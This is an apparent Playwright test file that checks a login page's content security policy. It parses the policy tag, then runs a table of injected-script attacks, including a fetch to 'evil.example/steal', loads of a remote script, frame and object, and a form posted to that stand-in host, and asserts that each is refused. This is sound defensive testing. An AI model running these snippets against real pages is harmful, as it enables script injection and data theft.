/*
 * Checks the page's content security policy twice over: by the text of its meta tag, and by what
 * happens when a script in the page tries to break it. `policyOf` turns the tag into a map, which
 * the first test compares with fixed values and the build's base addresses. The attack table then
 * becomes one test per row: the attack runs in the loaded login page, a refusal is awaited, the
 * traces of success must be missing, and the violation must match the row's third entry.
 */
import type { Page } from '@playwright/test';
import { buildEnv, expect, test } from './fixtures';

const EVIL = 'https://evil.example';

/** The policy the page runs under, as directive → its sources. */
async function policyOf(page: Page): Promise<Record<string, string>> {
  // Several policy tags would all apply at once, so reading one of several would not give the
  // whole policy.
  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
  await expect(meta).toHaveCount(1);
  const content = await meta.getAttribute('content');
  const directives: Record<string, string> = {};
  for (const part of (content ?? '').split(';')) {
    const [name, ...sources] = part.trim().split(/\s+/);
    if (name) directives[name] = sources.join(' ');
  }
  return directives;
}

test.describe('content security policy', () => {
  test('the page runs under the policy: own scripts only, no objects, frames, base or forms', async ({
    page,
    backend,
  }) => {
    // Naming the fixture in the arguments makes Playwright set it up; `void` only marks it as
    // used.
    void backend;
    await page.goto('/');
    await expect(page.getByTestId('login-page')).toBeVisible();
    const policy = await policyOf(page);
    const bases = Object.entries(buildEnv)
      .filter(([k]) => k.endsWith('_BASE_URL'))
      .map(([, v]) => new URL(v).origin);
    expect(bases).toHaveLength(6);
    expect(policy).toMatchObject({
      'default-src': "'self'",
      'script-src': "'self'",
      'worker-src': "'self'",
      'object-src': "'none'",
      'frame-src': "'none'",
      'base-uri': "'none'",
      'form-action': "'none'",
    });
    // Base addresses may share an origin, so the set drops repeats; sorting both sides makes the
    // order of sources irrelevant.
    expect(policy['connect-src'].split(' ').sort()).toEqual(["'self'", ...new Set(bases)].sort());
  });

  // Each attack as a page script would try it; `window.__ran` marks one that got through.
  const attacks: [string, string, string][] = [
    [
      'an inserted inline script',
      `const s = document.createElement('script'); s.textContent = 'window.__ran = 1'; document.head.append(s);`,
      'script-src-elem inline',
    ],
    [
      'an inline event handler',
      `const d = document.createElement('div'); d.innerHTML = '<img src="data:," onerror="window.__ran = 1">'; document.body.append(d);`,
      'script-src-attr inline',
    ],
    ['code from a string', `setTimeout('window.__ran = 1');`, 'script-src eval'],
    [
      'a script from another host',
      `const s = document.createElement('script'); s.src = '${EVIL}/x.js'; document.head.append(s);`,
      `script-src-elem ${EVIL}/x.js`,
    ],
    [
      'a frame',
      `const f = document.createElement('iframe'); f.src = '${EVIL}/'; document.body.append(f);`,
      // Chromium names only the origin of a refused frame or object.
      `frame-src ${EVIL}`,
    ],
    [
      'an object',
      `const o = document.createElement('object'); o.data = '${EVIL}/x.swf'; document.body.append(o);`,
      `object-src ${EVIL}`,
    ],
    ['a request to another host', `fetch('${EVIL}/steal').catch(() => {});`, `connect-src ${EVIL}/steal`],
    [
      'a base address',
      `const b = document.createElement('base'); b.href = '${EVIL}/'; document.head.append(b);`,
      `base-uri ${EVIL}/`,
    ],
    [
      'a form sent elsewhere',
      `const f = document.createElement('form'); f.action = '${EVIL}/'; f.method = 'post'; document.body.append(f); f.submit();`,
      `form-action ${EVIL}/`,
    ],
  ];

  for (const [label, attack, violation] of attacks) {
    test(`refuses ${label}`, async ({ page, backend, policyViolations }) => {
      void backend;
      const outside: string[] = [];
      // Set before the attack runs: a request that got past the policy would be noted here and
      // aborted instead of reaching the network.
      await page.route(`${EVIL}/**`, (route) => {
        outside.push(route.request().url());
        return route.abort();
      });
      await page.goto('/');
      await expect(page.getByTestId('login-page')).toBeVisible();
      const start = page.url();
      await page.evaluate(attack);

      // Violations are reported a little after the attack. Without this wait the checks for
      // absence below could pass before anything had been tried.
      await expect.poll(() => policyViolations.events.length).toBeGreaterThan(0);
      expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
      expect(page.url()).toBe(start);
      expect(await page.evaluate(() => document.baseURI)).toBe(start);
      expect(outside).toEqual([]);
      // Provoked here on purpose: the shared guard checks every other test for none.
      await policyViolations.expectRefused([violation]);
    });
  }
});
